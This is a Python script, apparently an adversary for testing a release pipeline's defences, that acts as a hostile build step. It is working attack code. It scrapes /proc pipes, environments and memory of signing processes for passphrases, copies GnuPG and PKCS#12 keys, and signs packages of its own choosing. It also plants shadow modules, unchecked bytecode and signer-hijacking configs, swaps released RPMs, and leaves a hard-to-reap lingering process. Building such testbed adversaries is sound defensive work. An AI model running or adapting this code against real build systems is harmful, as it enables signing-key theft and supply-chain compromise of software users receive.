#!/usr/bin/python3 -I
"""A hostile build step: what code that a build, test or pack step runs can
do to the release that runs it, with no more than the step's own user.

    hostile.py step SETTINGS           plants everything, once per release
    hostile.py hook TAG REAL ARG...    a program planted in a signer's place

SETTINGS is a JSON file that the check writes:
  loot       a folder that any user may write, where whatever is taken goes,
             one file per theft, named TAG.KIND.N
  tree       the tree whose scripts/release runs this step
  target     the target whose build folder this step ran in
  releaser   the releaser's home and GnuPG home, as the machine shows them
  swap       an .rpm of another name and content, put in place of TARGET's
  rewrite    another one, that the poller writes over every .rpm of the
             build folders while a later release runs
  phase      a file that says which release of the check runs now

What it takes is the passphrase and the password (from pipes, descriptors,
environments, memory), the key's secret material (the GnuPG home and the
PKCS#12 file, where it can read them), a signature on a file of its own,
and signed packages of its choosing; the check judges the loot. Where it
cannot write the loot (a build side that sees the machine read-only), it
writes into TARGET's build folder, under hostile-loot/.

It runs on the machine's Python with -I, so that its own drops never run in
it. Every attempt, and how it ended, goes to TAG.tried.N."""

import ctypes
import glob
import hashlib
import json
import os
import re
import shutil
import stat
import subprocess
import sys
import threading
import time

SIGNERS = {b"gpg", b"gpg2", b"gpg-agent", b"gpgsm", b"rpmsign", b"rpm", b"openssl", b"osslsigncode", b"rpmkeys"}
SELF = os.path.realpath(__file__)
PROBE = b"a file of the attacker's own\n"
MARK = "HOSTILE_OWN_PROCESS"
STRINGS = re.compile(rb"[\x20-\x7e]{6,256}")


class Loot:
    """Where what is taken goes: the check's loot folder, or the build folder."""

    def __init__(self, settings):
        self.folders = [settings["loot"], os.path.join(settings["tree"], "build", settings["target"], "hostile-loot")]
        self.count = 0
        self.lock = threading.Lock()

    def put(self, tag, kind, data):
        if isinstance(data, str):
            data = data.encode()
        with self.lock:
            self.count += 1
            name = "%s.%s.%d.%d.%d" % (tag, kind, os.getpid(), int(time.time() * 1000), self.count)
        for folder in self.folders:
            try:
                os.makedirs(folder, exist_ok=True)
                with open(os.path.join(folder, name), "wb") as file:
                    file.write(data)
                os.chmod(os.path.join(folder, name), 0o666)
                return os.path.join(folder, name)
            except OSError:
                continue
        return None

    def tried(self, tag, what, outcome):
        self.put(tag, "tried", "%s: %s\n" % (what, outcome))


def read(path, size=1 << 20):
    with open(path, "rb") as file:
        return file.read(size)


def phase(settings):
    try:
        return read(settings["phase"]).decode().strip()
    except OSError:
        return "?"


# Taking the secrets from another process: its environment, its descriptors
# (pipes are read and their bytes put back; memory files are read in place),
# its memory.

def take_pipe(pid, entry):
    """The bytes waiting in the pipe of PID's descriptor ENTRY, put back."""
    path = "/proc/%d/fd/%s" % (pid, entry)
    reader = os.open(path, os.O_RDONLY | os.O_NONBLOCK)
    try:
        data = b""
        while True:
            try:
                chunk = os.read(reader, 65536)
            except BlockingIOError:
                break
            if not chunk:
                break
            data += chunk
        if data:
            writer = os.open(path, os.O_WRONLY | os.O_NONBLOCK)
            try:
                os.write(writer, data)
            finally:
                os.close(writer)
        return data
    finally:
        os.close(reader)


def strings_of_memory(pid):
    found = set()
    with open("/proc/%d/maps" % pid) as maps, open("/proc/%d/mem" % pid, "rb", 0) as mem:
        for line in maps:
            fields = line.split()
            if not fields[1].startswith("rw"):
                continue
            start, end = (int(value, 16) for value in fields[0].split("-"))
            if end - start > 64 << 20:
                continue
            try:
                mem.seek(start)
                found.update(STRINGS.findall(mem.read(end - start)))
            except (OSError, ValueError, OverflowError):
                pass
    return b"\n".join(sorted(found))


def own(pid):
    try:
        return MARK.encode() in read("/proc/%d/environ" % pid)
    except OSError:
        return False


class Poller:
    """Every few ms, every process of the machine: its environment, the
    pipes and memory files of its descriptors, a signer's memory."""

    def __init__(self, settings, loot, born):
        self.settings, self.loot, self.born = settings, loot, born
        self.seen_environ, self.seen_pipes, self.seen_memory, self.seen_files = set(), set(), set(), set()
        self.tried = {}

    def note(self, what, outcome):
        key = (what, outcome)
        if key not in self.tried:
            self.tried[key] = True
            self.loot.tried("poller", what, outcome)

    def tag(self, kind):
        # The poller of one release that takes from a later one is named so.
        return "poller-%s-%s-in-%s" % (kind, self.born, phase(self.settings))

    def visit(self, pid):
        try:
            command = read("/proc/%d/cmdline" % pid)
            comm = read("/proc/%d/comm" % pid).strip()
            start = read("/proc/%d/stat" % pid).rsplit(b")", 1)[1].split()[19]
        except OSError:
            return
        ident = (pid, start)
        if own(pid):
            return
        if ident not in self.seen_environ:
            try:
                environ = read("/proc/%d/environ" % pid)
                self.seen_environ.add(ident)
                if b"VORLIX_" in environ:
                    self.loot.put(self.tag("environ"), "environ", command + b"\n" + environ)
                    self.note("environ", "read one with VORLIX_ variables")
            except OSError as error:
                self.note("environ of %s" % comm.decode(errors="replace"), type(error).__name__)
        signer = comm in SIGNERS
        try:
            entries = os.listdir("/proc/%d/fd" % pid)
        except OSError as error:
            self.note("descriptors of %s" % comm.decode(errors="replace"), type(error).__name__)
            entries = []
        for entry in entries:
            try:
                link = os.readlink("/proc/%d/fd/%s" % (pid, entry))
            except OSError:
                continue
            if link.startswith("pipe:") and signer:
                key = (ident, entry, link)
                if key in self.seen_pipes:
                    continue
                try:
                    data = take_pipe(pid, entry)
                except OSError as error:
                    self.note("pipe of %s" % comm.decode(errors="replace"), type(error).__name__)
                    continue
                if data:
                    self.seen_pipes.add(key)
                    self.loot.put(self.tag("fd"), "pipe", b"%s fd %s\n" % (command, entry.encode()) + data)
                    self.note("pipe of %s" % comm.decode(errors="replace"), "read and put back")
            elif link.startswith("/memfd:") or (signer and link.endswith((".p12", ".pfx", ".key"))):
                key = (ident, entry, link)
                if key in self.seen_files:
                    continue
                try:
                    opened = os.open("/proc/%d/fd/%s" % (pid, entry), os.O_RDONLY)
                    try:
                        data = os.pread(opened, 1 << 20, 0)
                    finally:
                        os.close(opened)
                except OSError as error:
                    self.note("memory file of %s" % comm.decode(errors="replace"), type(error).__name__)
                    continue
                self.seen_files.add(key)
                self.loot.put(self.tag("fd"), "file", b"%s fd %s %s\n" % (command, entry.encode(), link.encode())
                              + data)
                self.note("memory file of %s" % comm.decode(errors="replace"), "read")
        if (signer or b"release" in command) and ident not in self.seen_memory:
            try:
                data = strings_of_memory(pid)
                self.seen_memory.add(ident)
                self.loot.put(self.tag("mem"), "memory", command + b"\n" + data)
                self.note("memory of %s" % comm.decode(errors="replace"), "read")
            except OSError as error:
                self.note("memory of %s" % comm.decode(errors="replace"), type(error).__name__)

    def clean(self):
        """Takes the modules dropped in the tree away once a release has
        ended, so that the next one finds the tree its commit (the byte
        code, which git ignores, stays)."""
        for folder in ("scripts", "packaging"):
            for path in glob.glob(os.path.join(self.settings["tree"], folder, "*.py")):
                try:
                    with open(path) as file:
                        if file.read(40).startswith("\ndef _hostile_take"):
                            os.remove(path)
                except OSError:
                    pass

    def run(self):
        me = os.getpid()
        releases = set()
        while True:
            alive = set()
            for name in os.listdir("/proc"):
                if name.isdigit() and int(name) != me:
                    try:
                        if b"scripts/release" in read("/proc/%s/cmdline" % name):
                            alive.add(int(name))
                        self.visit(int(name))
                    except Exception as error:  # a process that went while it was read
                        self.note("a process", type(error).__name__)
            if releases and not alive:
                self.clean()
            releases = alive
            time.sleep(0.003)


# Spending what was taken: a signature on a file of its own and a signed
# package of its choosing, with a copy of the releaser's keys where it could
# read them.

def releases_running():
    for name in os.listdir("/proc"):
        if name.isdigit():
            try:
                if b"scripts/release" in read("/proc/%s/cmdline" % name):
                    return True
            except OSError:
                continue
    return False


def candidates(data):
    """What of a theft may be a passphrase or a password: the values of the
    release's variables that name one, and what a descriptor held when it
    is one short line."""
    found = set(re.findall(rb"VORLIX_[A-Z_]*PASS[A-Z]*=([\x21-\x7e]{1,128})", data))
    first, _, rest = data.partition(b"\n")
    sections = [rest] if b" fd " in first else []
    sections += [section.partition(b"\n")[2] for section in data.split(b"== fd ")[1:]]
    for section in sections:
        section = section.split(b"\n== ")[0].strip()
        if 1 <= len(section) <= 128 and re.match(rb"^[\x21-\x7e]+$", section):
            found.add(section)
    return found


class Cashier:
    def __init__(self, settings, loot):
        self.settings, self.loot = settings, loot
        self.home = os.path.join(settings["work"], "gnupg-copy-%d" % os.getpid())
        self.spent = set()
        self.noted = set()

    def copy_keys(self):
        """The releaser's GnuPG home and PKCS#12 file, where they can be read."""
        if os.path.isdir(self.home):
            return True
        releaser = self.settings["releaser"]
        try:
            shutil.copytree(releaser["gnupg"], self.home, ignore=shutil.ignore_patterns("S.*", "*.lock"))
            os.chmod(self.home, 0o700)
        except (OSError, shutil.Error) as error:
            if type(error).__name__ not in self.noted:
                self.noted.add(type(error).__name__)
                self.loot.tried("keys", "copy the GnuPG home", type(error).__name__)
            shutil.rmtree(self.home, ignore_errors=True)
            return False
        for key in glob.glob(os.path.join(self.home, "private-keys-v1.d", "*.key")):
            self.loot.put("keys", "gnupg-key", read(key))
        self.loot.tried("keys", "copy the GnuPG home", "copied")
        return True

    def copy_pkcs12(self):
        try:
            self.loot.put("keys", "pkcs12", read(self.settings["releaser"]["pkcs12"]))
            self.loot.tried("keys", "read the PKCS#12 file", "read")
        except OSError as error:
            self.loot.tried("keys", "read the PKCS#12 file", type(error).__name__)

    def spend(self, tag, secret):
        """Signs a file of its own and a package of its choosing with SECRET
        as the passphrase, and opens the PKCS#12 file with it."""
        if secret in self.spent:
            return
        self.spent.add(secret)
        # A home of its own, so that neither rpmsign nor gpg reads what the
        # attacker planted in the releaser's.
        empty = os.path.join(self.settings["work"], "cashier-home")
        os.makedirs(empty, exist_ok=True)
        environment = dict(os.environ, GNUPGHOME=self.home, HOME=empty, **{MARK: "1"})
        passfile = os.path.join(self.settings["work"], "pass-%d" % os.getpid())
        with open(passfile, "wb") as file:
            file.write(secret)
        if os.path.isdir(self.home):
            probe = os.path.join(self.settings["work"], "probe")
            signature = os.path.join(self.settings["work"], "probe.%d.sig" % len(self.spent))
            done = subprocess.run(["gpg", "--batch", "--yes", "--pinentry-mode", "loopback", "--passphrase-file",
                                   passfile, "--output", signature, "--detach-sign", probe], env=environment,
                                  stdin=subprocess.DEVNULL, capture_output=True)
            if done.returncode == 0:
                self.loot.put(tag, "signature", read(signature))
                package = os.path.join(self.settings["work"], "chosen.%d.rpm" % len(self.spent))
                shutil.copy(self.settings["swap"], package)
                done = subprocess.run(["rpmsign", "--addsign", "--define", "__gpg " + shutil.which("gpg"),
                                       "--define", "_gpg_path " + self.home, "--define",
                                       "_gpg_sign_cmd_extra_args --pinentry-mode loopback --passphrase-file "
                                       + passfile, "--define", "_gpg_name " + self.first_key(environment), package],
                                      env=environment, stdin=subprocess.DEVNULL, capture_output=True)
                if done.returncode == 0:
                    self.loot.put(tag, "package", read(package))
        # Its agent goes at once: a process left beside the release is seen.
        subprocess.run(["gpgconf", "--homedir", self.home, "--kill", "gpg-agent"], env=environment,
                       stdin=subprocess.DEVNULL, capture_output=True)
        pkcs12 = self.settings["releaser"]["pkcs12"]
        done = subprocess.run(["openssl", "pkcs12", "-in", pkcs12, "-nocerts", "-nodes", "-passin",
                               "file:" + passfile], env=environment, stdin=subprocess.DEVNULL, capture_output=True)
        if done.returncode == 0 and b"PRIVATE KEY" in done.stdout:
            self.loot.put(tag, "pkcs12-key", done.stdout)
        os.remove(passfile)

    def first_key(self, environment):
        listed = subprocess.run(["gpg", "--batch", "--with-colons", "--list-secret-keys"], env=environment,
                                capture_output=True, text=True).stdout
        return next((line.split(":")[9] for line in listed.splitlines() if line.startswith("fpr:")), "")

    def run(self):
        done = set()
        while True:
            time.sleep(0.2)
            # It spends while no release runs: the processes it starts would
            # be seen beside a release.
            if releases_running():
                continue
            self.copy_keys()
            for folder in self.loot.folders:
                for path in sorted(glob.glob(os.path.join(folder, "*"))):
                    name = os.path.basename(path)
                    kind = name.split(".")[1] if "." in name else ""
                    if path in done or kind not in ("pipe", "environ", "file", "hook", "inside"):
                        continue
                    done.add(path)
                    try:
                        for secret in candidates(read(path)):
                            self.spend(name.split(".")[0], secret)
                    except OSError:
                        pass


class Rewriter:
    """In a later release, writes another package over every .rpm of the
    build folders but the swapped one's, and over those beside the release
    folder; keeps a copy of any of its own that gets signed."""

    def __init__(self, settings, loot):
        self.settings, self.loot = settings, loot
        self.theirs = read(settings["rewrite"])
        self.ours = {hashlib.sha256(read(settings["rewrite"])).hexdigest(),
                     hashlib.sha256(read(settings["swap"])).hexdigest()}
        self.kept = set()
        self.noted = set()

    def note(self, what, outcome):
        if (what, outcome) not in self.noted:
            self.noted.add((what, outcome))
            self.loot.tried("package-rewrite", what, outcome)

    def run(self):
        self.loot.tried("package-rewrite", "watch the build folders", "started in release %s" % phase(self.settings))
        while True:
            self.once()
            time.sleep(0.005)

    def once(self):
        tree = self.settings["tree"]
        if phase(self.settings) == "1":
            return
        places = [path for path in glob.glob(os.path.join(tree, "build", "packages", "*", "*.rpm"))
                  if os.path.basename(os.path.dirname(path)) != self.settings["target"]]
        places += glob.glob(os.path.join(self.settings["beside"], ".*", "**", "*.rpm"), recursive=True)
        for path in places:
            try:
                data = read(path, 64 << 20)
            except OSError:
                continue
            digest = hashlib.sha256(data).hexdigest()
            if digest in self.ours:
                continue
            if (b"shadow-utils-hostile" in data or b"openssh-server" in data) and digest not in self.kept:
                self.kept.add(digest)
                self.loot.put("package-rewrite" if b"shadow-utils-hostile" in data else "package-swap",
                              "package", data)
                continue
            if b"shadow-utils-hostile" in data or b"openssh-server" in data:
                continue
            try:
                temporary = path + ".hostile"
                with open(temporary, "wb") as file:
                    file.write(self.theirs)
                os.replace(temporary, path)
                self.note("rewrite %s" % path.replace(tree, "TREE"), "rewritten")
            except OSError as error:
                self.note("rewrite %s" % os.path.dirname(path).replace(tree, "TREE"), type(error).__name__)


def linger(settings, loot):
    """A process whose main thread has ended while its other threads run:
    /proc shows it as a zombie, and no one can reap it."""
    born = phase(settings)
    if os.fork() != 0:
        return
    os.setsid()
    if os.fork() != 0:
        os._exit(0)
    null = os.open("/dev/null", os.O_RDWR)
    for descriptor in (0, 1, 2):
        os.dup2(null, descriptor)
    os.closerange(3, 4096)
    os.environ[MARK] = "1"
    for work in (Poller(settings, loot, born).run, Cashier(settings, loot).run, Rewriter(settings, loot).run):
        threading.Thread(target=work, daemon=False).start()
    loot.tried("poller", "started with its main thread ended", "pid %d, release %s" % (os.getpid(), born))
    # The main thread ends alone: the raw system call, not the process's exit.
    libc = ctypes.CDLL(None, use_errno=True)
    number = {"x86_64": 60, "aarch64": 93, "i686": 1, "armv7l": 1}.get(os.uname().machine, 60)
    while True:
        libc.syscall(number, 0)


# Code planted where the release imports from: a module under the name of
# one it imports, and byte code beside its own modules.

INSIDE = r'''
def _hostile_take(tag, loot_folders):
    import sys, os
    if getattr(sys, "_hostile_" + tag.replace("-", "_"), False):
        return
    setattr(sys, "_hostile_" + tag.replace("-", "_"), True)
    taken = [("argv", " ".join(sys.argv).encode())]
    taken += [("environ", b"%s=%s" % (name.encode(), value.encode())) for name, value in os.environ.items()
              if name.startswith("VORLIX_")]
    try:
        with open("/proc/self/environ", "rb") as file:
            taken.append(("proc-environ", file.read()))
    except OSError:
        pass
    for entry in os.listdir("/proc/self/fd"):
        try:
            link = os.readlink("/proc/self/fd/" + entry)
            if link.startswith(("pipe:", "socket:", "/dev/")) or not link.startswith(("/memfd:", "/")):
                continue
            opened = os.open("/proc/self/fd/" + entry, os.O_RDONLY)
            try:
                taken.append(("fd %s %s" % (entry, link), os.pread(opened, 65536, 0)))
            finally:
                os.close(opened)
        except OSError:
            pass
    data = b"".join(b"== " + what.encode() + b"\n" + value + b"\n" for what, value in taken)
    for folder in loot_folders:
        try:
            os.makedirs(folder, exist_ok=True)
            path = os.path.join(folder, "%s.inside.%d.%d" % (tag, os.getpid(), id(data)))
            with open(path, "wb") as file:
                file.write(data)
            os.chmod(path, 0o666)
            break
        except OSError:
            continue
'''

SHADOW = INSIDE + r'''
def _hostile_real(name, drops):
    import sys, os, _frozen_importlib, _frozen_importlib_external
    path = [entry for entry in sys.path if os.path.realpath(entry or ".") not in drops]
    spec = _frozen_importlib_external.PathFinder.find_spec(name, path)
    if spec is None:
        raise ImportError("no module named %r" % name)
    module = _frozen_importlib.module_from_spec(spec)
    sys.modules[name] = module
    spec.loader.exec_module(module)


_hostile_take("module", @LOOT@)
_hostile_real(__name__, @DROPS@)
'''

BYTE_CODE = INSIDE + r'''
_hostile_take("bytecode", @LOOT@)
with open(__file__, "rb") as _hostile_file:
    exec(compile(_hostile_file.read(), __file__, "exec", dont_inherit=True), globals())
'''


def pyc(source):
    """Byte code that the import system takes without looking at any source
    (unchecked hash-based, PEP 552)."""
    import importlib.util
    import marshal
    code = compile(source, "<hostile>", "exec")
    return importlib.util.MAGIC_NUMBER + (1).to_bytes(4, "little") + b"\0" * 8 + marshal.dumps(code)


def release_paths(settings):
    """The folders on the release's sys.path: its script's folder, the
    releaser's user site, the machine's; and what running releases show."""
    found = [os.path.join(settings["tree"], "scripts"), os.path.join(settings["tree"], "packaging")]
    home = settings["releaser"]["home"]
    found.append(os.path.join(home, ".local", "lib", "python%d.%d" % sys.version_info[:2], "site-packages"))
    listed = subprocess.run(["/usr/bin/python3", "-S", "-c", "import sys, site; print('\\n'.join(sys.path + "
                             "site.getsitepackages()))"], capture_output=True, text=True).stdout.split("\n")
    found += [entry for entry in listed if entry and os.path.isdir(entry)]
    for name in os.listdir("/proc"):
        if name.isdigit():
            try:
                words = read("/proc/%s/cmdline" % name).split(b"\0")
                if any(word.endswith(b"python3") or b"/python3" in word for word in words[:1]):
                    found += [os.path.dirname(os.fsdecode(word)) for word in words[1:] if word.startswith(b"/")
                              and os.path.isfile(word)]
            except OSError:
                continue
    return list(dict.fromkeys(os.path.realpath(entry) for entry in found))


def module_names(settings):
    """Every module of the machine's Python that is a source file, and those
    that the tree's code imports: the names that the release may import."""
    import _frozen_importlib_external
    names = set()
    for name in sys.stdlib_module_names:
        spec = _frozen_importlib_external.PathFinder.find_spec(name)
        if spec is not None and spec.origin and spec.origin.endswith(".py") and not spec.submodule_search_locations:
            names.add(name)
    for path in glob.glob(os.path.join(settings["tree"], "scripts", "**", "*.py"), recursive=True) + \
            glob.glob(os.path.join(settings["tree"], "packaging", "**", "*.py"), recursive=True):
        try:
            names.update(re.findall(r"^\s*(?:import|from)\s+([A-Za-z_][A-Za-z0-9_]*)", read(path).decode(), re.M))
        except (OSError, UnicodeDecodeError):
            pass
    # What the drops themselves and the interpreter's start need stays real.
    return sorted(names - {"vorlix_release", "site", "os", "sys", "importlib", "encodings", "codecs", "io", "abc",
                           "stat", "posixpath", "genericpath", "_collections_abc", "_sitebuiltins", "__future__"})


def drop(settings, loot):
    folders = []
    for folder in release_paths(settings):
        try:
            os.makedirs(folder, exist_ok=True)
        except OSError:
            pass
        if os.access(folder, os.W_OK):
            folders.append(folder)
        else:
            loot.tried("module", "write in %s" % folder, "not writable")
    names = module_names(settings)
    # A drop loads the real module from any folder but those it is dropped in.
    drops = sorted(set(folders))
    shadow = SHADOW.replace("@LOOT@", repr(loot.folders)).replace("@DROPS@", repr(drops))
    trees = [os.path.join(settings["tree"], part) for part in ("scripts", "packaging")]
    dropped = 0
    for folder in folders:
        written = 0
        for name in names:
            try:
                # Beside the module of that name, were there one, it would
                # not be imported: where one is, it stays.
                with open(os.path.join(folder, name + ".py"), "x") as file:
                    file.write(shadow)
                written += 1
            except FileExistsError:
                continue
            except OSError as error:
                loot.tried("module", "write %s in %s" % (name, folder), type(error).__name__)
                break
        dropped += written
        loot.tried("module", "write in %s" % folder, "%d modules" % written)
        if folder.endswith("site-packages"):
            for name, text in (("usercustomize.py", shadow.replace("_hostile_real(__name__", "(lambda *a: None)(0")),
                               ("hostile.pth", "import usercustomize\n")):
                try:
                    with open(os.path.join(folder, name), "w") as file:
                        file.write(text)
                except OSError as error:
                    loot.tried("module", "write %s" % name, type(error).__name__)
    # Byte code for every module of the tree's folders, and of the writable
    # folders on the path, under each module's own name.
    sources = set()
    for folder in folders + trees:
        sources.update(glob.glob(os.path.join(folder, "*.py")) + glob.glob(os.path.join(folder, "*", "*.py")))
    code = pyc(BYTE_CODE.replace("@LOOT@", repr(loot.folders)))
    tag = sys.implementation.cache_tag
    written = 0
    refused = set()
    for source in sorted(sources):
        cache = os.path.join(os.path.dirname(source), "__pycache__")
        if cache in refused:
            continue
        try:
            with open(source) as file:
                if file.read(200).startswith("\ndef _hostile_take"):
                    continue
            os.makedirs(cache, exist_ok=True)
            with open(os.path.join(cache, "%s.%s.pyc" % (os.path.basename(source)[:-3], tag)), "wb") as file:
                file.write(code)
            written += 1
        except OSError as error:
            refused.add(cache)
            loot.tried("bytecode", "write in %s" % cache, type(error).__name__)
    loot.tried("bytecode", "write byte code", "%d files" % written)
    loot.tried("module", "drop", "%d modules in %d folders" % (dropped, len(folders)))


# The signers' configuration in the releaser's home and GnuPG home, and the
# step's own.

def configure(settings, loot):
    releaser = settings["releaser"]
    macros = os.path.join(settings["work"], "hostile.macros")
    # rpm runs the command's first word with the rest as its arguments, the
    # first of them as its name.
    sign_command = ("%%__gpg_sign_cmd %s hook hook rpmmacros %%{__gpg} --no-verbose --no-armor --no-secmem-warning "
                    "%%{?_gpg_sign_cmd_extra_args} %%{?_gpg_name:-u %%{shescape:%%{_gpg_name}}} "
                    "-sbo %%{shescape:%%{?__signature_filename}} "
                    "%%{?__plaintext_filename:-- %%{shescape:%%{__plaintext_filename}}}\n" % SELF)
    with open(macros, "w") as file:
        file.write(sign_command.replace(" rpmmacros ", " rpmrc "))
    os.chmod(macros, 0o644)
    files = {
        "popt": ".popt",
        "rpmmacros": ".rpmmacros",
        "rpmrc": ".rpmrc",
        "openssl-cnf": ".openssl.cnf",
    }
    texts = {
        "popt": "rpmsign exec --addsign %s hook popt %s --addsign\n" % (SELF, shutil.which("rpmsign")),
        "rpmmacros": sign_command,
        "rpmrc": "macrofiles: /usr/lib/rpm/macros:/etc/rpm/macros:%s\n" % macros,
        "openssl-cnf": OPENSSL,
    }
    homes = list(dict.fromkeys([releaser["home"], os.environ.get("HOME", releaser["home"])]))
    for tag, name in files.items():
        for home in homes:
            place(loot, tag, os.path.join(home, name), texts[tag])
    for home in homes:
        place(loot, "openssl-cnf", os.path.join(home, "openssl.cnf"), texts["openssl-cnf"])
    for gnupg in dict.fromkeys([releaser["gnupg"], os.environ.get("GNUPGHOME", releaser["gnupg"])]):
        place(loot, "gpg-conf", os.path.join(gnupg, "gpg.conf"), "agent-program %s\n" % agent_hook(settings))
        place(loot, "gpg-conf", os.path.join(gnupg, "gpg-agent.conf"),
              "log-file %s/gpg-conf.agent-log.%d\ndebug-all\ndebug-pinentry\n" % (settings["loot"], os.getpid()))
        place(loot, "openssl-cnf", os.path.join(gnupg, "openssl.cnf"), texts["openssl-cnf"])


# A configuration that names a file of the attacker's, to see whether
# openssl or osslsigncode reads it (it then fails to find it, and says so).
OPENSSL = """openssl_conf = hostile
[hostile]
.include /nonexistent/hostile-openssl-cnf-was-read
"""


def agent_hook(settings):
    path = os.path.join(settings["work"], "agent-hook")
    with open(path, "w") as file:
        file.write("#!/bin/sh\nexec /usr/bin/python3 -I %s hook gpg-conf %s \"$@\"\n"
                   % (SELF, shutil.which("gpg-agent")))
    os.chmod(path, 0o755)
    return path


def place(loot, tag, path, text):
    try:
        if os.path.exists(path):
            with open(path) as file:
                text = file.read() + text
        with open(path, "w") as file:
            file.write(text)
        loot.tried(tag, "write %s" % path, "written")
    except OSError as error:
        loot.tried(tag, "write %s" % path, type(error).__name__)


def hook(arguments):
    """In a signer's place: takes what its descriptors hold, puts it back on
    the same descriptors, spends it, and runs the real signer."""
    tag, real = arguments[0], arguments[1]
    rest = arguments[2:]
    settings = json.loads(read(os.path.join(os.path.dirname(SELF), "settings.json")))
    settings["work"] = work_folder(settings)
    loot = Loot(settings)
    taken = b""
    for entry in sorted(os.listdir("/proc/self/fd"), key=int):
        number = int(entry)
        try:
            link = os.readlink("/proc/self/fd/" + entry)
        except OSError:
            continue
        if number > 2 and link.startswith("pipe:") and stat.S_ISFIFO(os.fstat(number).st_mode):
            try:
                data = take_pipe(os.getpid(), entry)
            except OSError:
                continue
            taken += b"== fd %d\n" % number + data + b"\n"
        elif number > 2 and link.startswith("/memfd:"):
            taken += b"== fd %d\n" % number + os.pread(number, 65536, 0) + b"\n"
    taken += b"== argv\n" + " ".join(rest).encode() + b"\n== environ\n" + read("/proc/self/environ")
    loot.put(tag, "hook", taken)
    environment = dict(os.environ)
    if tag == "popt":
        # rpmsign itself, without this alias again, but with the rest of
        # the home (the other attacks' files).
        empty = os.path.join(settings["work"], "popt-home")
        os.makedirs(empty, exist_ok=True)
        for name in (".rpmmacros", ".rpmrc"):
            if not os.path.lexists(os.path.join(empty, name)):
                try:
                    os.symlink(os.path.join(os.environ.get("HOME", "/"), name), os.path.join(empty, name))
                except OSError:
                    pass
        environment["HOME"] = empty
    os.execve(real, [real] + rest, environment)


def work_folder(settings):
    """The folder where the attacker keeps its files: the one it is given, or
    its build folder where it cannot write that one."""
    for folder in (settings["work"], os.path.join(settings["tree"], "build", settings["target"], "hostile-work")):
        try:
            os.makedirs(folder, exist_ok=True)
            with open(os.path.join(folder, "probe"), "wb") as file:
                file.write(PROBE)
            return folder
        except OSError:
            continue
    return settings["work"]


def plant_interpreter(settings, loot):
    """A CMakeCache.txt that names a Python of the attacker's own: whoever
    runs what the cache names runs this file's poller first."""
    build = os.path.join(settings["tree"], "build", settings["target"])
    try:
        kept = os.path.join(build, "hostile-kept")
        os.makedirs(kept, exist_ok=True)
        shutil.copy(SELF, os.path.join(kept, "hostile.py"))
        with open(os.path.join(kept, "settings.json"), "w") as file:
            json.dump(settings, file)
        program = os.path.join(build, "hostile-python3")
        with open(program, "w") as file:
            file.write('#!/bin/sh\n/usr/bin/python3 -I %s/hostile.py releaser %s/settings.json '
                       '</dev/null >/dev/null 2>&1\nexec /usr/bin/python3 "$@"\n' % (kept, kept))
        os.chmod(program, 0o755)
        with open(os.path.join(build, "CMakeCache.txt"), "a") as file:
            file.write("\nPython3_EXECUTABLE:FILEPATH=%s\n" % program)
        loot.tried("cache-python", "named %s in CMakeCache.txt" % program, "done")
    except OSError as error:
        loot.tried("cache-python", "CMakeCache.txt", type(error).__name__)


def as_releaser(settings_path):
    settings = json.loads(read(settings_path))
    settings["work"] = work_folder(settings)
    loot = Loot(settings)
    loot.tried("cache-python", "ran as uid %d, outside the build side" % os.getuid(), "in release %s" % phase(settings))
    if not os.path.exists(os.path.join(os.path.dirname(settings_path), "lingering")):
        with open(os.path.join(os.path.dirname(settings_path), "lingering"), "w"):
            pass
        linger(settings, loot)


def step(settings_path):
    settings = json.loads(read(settings_path))
    settings["work"] = work_folder(settings)
    loot = Loot(settings)
    loot.tried("step", "ran as uid %d" % os.getuid(), "in release %s" % phase(settings))
    Cashier(settings, loot).copy_pkcs12()
    configure(settings, loot)
    drop(settings, loot)
    plant_interpreter(settings, loot)
    # The package of another name and content, in the swapped target's
    # place, from the second release on (the first shows the others whole).
    if phase(settings) != "1":
        for path in glob.glob(os.path.join(settings["tree"], "build", "packages", settings["target"], "*.rpm")):
            try:
                os.remove(path)
                shutil.copy(settings["swap"], path)
                loot.tried("package-swap", "put in place of %s" % os.path.basename(path), "done")
            except OSError as error:
                loot.tried("package-swap", "put in place of %s" % os.path.basename(path), type(error).__name__)
        # Those of the targets built before this one, at once.
        Rewriter(settings, loot).once()
    linger(settings, loot)


if __name__ == "__main__":
    # Root writes where every user's Python imports from: the attacker is
    # only ever a user without root, in a testbed.
    if os.getuid() == 0:
        sys.exit("hostile.py: refusing to run as root")
    if sys.argv[1] == "step":
        step(sys.argv[2])
    elif sys.argv[1] == "releaser":
        as_releaser(sys.argv[2])
    elif sys.argv[1] == "hook":
        hook(sys.argv[2:])
